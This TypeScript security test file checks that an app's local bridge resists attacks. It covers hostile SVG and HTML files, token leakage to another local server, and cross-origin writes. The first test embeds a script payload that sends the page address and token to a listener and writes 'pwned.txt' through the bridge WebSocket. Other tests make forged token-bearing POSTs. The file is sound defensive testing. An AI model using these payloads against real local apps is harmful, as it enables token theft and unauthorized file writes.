// What another program's page on this machine, or a hostile file the user picked, can reach: nothing.
// The attacker is a real page served from another loopback port, in the same browser that has
// opened Kavrelo; it reports whatever it learns back to its own server.
import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import type { AddressInfo } from 'node:net';
import { PNG } from 'pngjs';
import { ROUTES, TOKEN_HEADER } from '../../protocol/bridge.ts';
import { test, expect } from './host.ts';

/** Every file in a folder, as paths under it. */
function allFiles(dir: string): string[] {
  return (fs.readdirSync(dir, { recursive: true, withFileTypes: true }) as fs.Dirent[])
    .filter((e) => !e.isDirectory()).map((e) => path.relative(dir, path.join(e.parentPath, e.name))).sort();
}

interface Attacker {
  origin: string;
  /** Requests the attacker's server received, with the headers the browser sent along. */
  received: Array<{ url: string; cookie: string }>;
  close(): Promise<void>;
}

/** A server on another loopback port: `/` is the attacking page; every request is logged. */
async function startAttacker(pageHtml = ''): Promise<Attacker> {
  const received: Attacker['received'] = [];
  const server = http.createServer((req, res) => {
    received.push({ url: req.url ?? '', cookie: req.headers.cookie ?? '' });
    if (req.url === '/') return void res.writeHead(200, { 'Content-Type': 'text/html' }).end(pageHtml);
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    received,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

test('a hostile picture or page the user picked is offered as a download and never runs', async ({ page, context, launchHost }) => {
  const host = await launchHost('app');
  const listener = await startAttacker();
  await host.open(page);
  // Were it to run, the script would hand the page's address (and its token) to the listener and
  // write through the bridge.
  const script = `fetch('${listener.origin}/leak' + encodeURIComponent(location.href), { mode: 'no-cors' });
    const ws = new WebSocket('ws://' + location.host + '/__bridge' + location.search);
    ws.onopen = () => ws.send(JSON.stringify({ id: 1, plugin: 'Filesystem', method: 'writeFile', args: { path: 'pwned.txt', data: 'eA==', directory: 'DOCUMENTS' } }));`;
  const hostile: Record<string, string> = {
    'poster.svg': `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${script}</script></svg>`,
    'card.html': `<!doctype html><script>${script}</script>`,
  };
  const cache = host.context.data.folder('Cache');
  for (const [name, body] of Object.entries(hostile)) {
    fs.writeFileSync(path.join(cache, name), body);
    const address = await page.evaluate((p) => window.nativeBridge!.convertFileSrc('file://' + p), path.join(cache, name));
    const tab = await context.newPage();
    const download = tab.waitForEvent('download');
    await tab.goto(new URL(address, host.url).href).catch(() => undefined); // a download ends the navigation
    expect((await download).suggestedFilename()).toBe(name);
    await tab.close();
  }
  // Pictures the app makes still show.
  fs.writeFileSync(path.join(cache, 'photo.png'), PNG.sync.write(new PNG({ width: 4, height: 3 })));
  const shown = await page.evaluate(async (p) => {
    const img = new Image();
    img.src = window.nativeBridge!.convertFileSrc('file://' + p);
    await img.decode();
    return [img.naturalWidth, img.naturalHeight];
  }, path.join(cache, 'photo.png'));
  expect(shown).toEqual([4, 3]);
  expect(listener.received).toEqual([]);
  expect(fs.existsSync(path.join(host.dataDir, 'Documents', 'pwned.txt'))).toBe(false);
  await listener.close();
});

test('nothing the browser sends to another local server carries the token', async ({ page, context, launchHost }) => {
  const host = await launchHost('app');
  await host.open(page);
  // The page has used the host: its bridge, a file address, an upload.
  await page.evaluate(async () => {
    const files = window.nativeBridge!.plugin('Filesystem')!;
    const { uri } = await files.writeFile({ path: 'a.txt', data: btoa('a'), directory: 'CACHE' });
    await fetch(window.nativeBridge!.convertFileSrc(uri));
  });
  const attacker = await startAttacker(`<img src="/probe.png"><script>fetch('/probe', { credentials: 'include' })</script>`);
  const other = await context.newPage();
  await other.goto(attacker.origin + '/');
  await expect.poll(() => attacker.received.map((r) => r.url)).toEqual(expect.arrayContaining(['/', '/probe', '/probe.png']));
  expect(JSON.stringify(attacker.received)).not.toContain(host.token);
  expect(JSON.stringify(await context.cookies())).not.toContain(host.token);
  await attacker.close();
});

test('a page on another local port cannot write into the app, even knowing the token', async ({ page, context, launchHost }) => {
  const host = await launchHost('app');
  await host.open(page);
  const before = allFiles(host.dataDir);
  const attacker = await startAttacker('<!doctype html><title>elsewhere</title>');
  const other = await context.newPage();
  await other.goto(attacker.origin + '/');
  const outcomes = await other.evaluate(async ({ origin, token, header, routes }) => {
    const writes = [`${routes.upload}?name=a.jpg`, `${routes.shared}?name=b.jpg`, `${routes.write}?directory=CACHE&path=c.txt`];
    const tries: Array<[string, RequestInit]> = [];
    for (const w of writes) {
      tries.push([origin + w, { method: 'POST', mode: 'no-cors', credentials: 'include', body: 'aGk=' }]);
      tries.push([`${origin + w}&token=${token}`, { method: 'POST', mode: 'no-cors', credentials: 'include', body: 'aGk=' }]);
      tries.push([origin + w, { method: 'POST', mode: 'cors', headers: { [header]: token }, body: 'aGk=' }]);
    }
    const results: string[] = [];
    for (const [url, init] of tries) {
      results.push(await fetch(url, init).then((r) => `${r.type} ${r.status}`, () => 'blocked'));
    }
    return results;
  }, { origin: new URL(host.url).origin, token: host.token, header: TOKEN_HEADER, routes: ROUTES });
  // An opaque answer tells the page nothing; what counts is that nothing was written.
  expect(outcomes.every((o) => o === 'opaque 0' || o === 'blocked')).toBe(true);
  expect(allFiles(host.dataDir)).toEqual(before);
  expect(host.inbox.take()).toBeUndefined();
  await attacker.close();
});
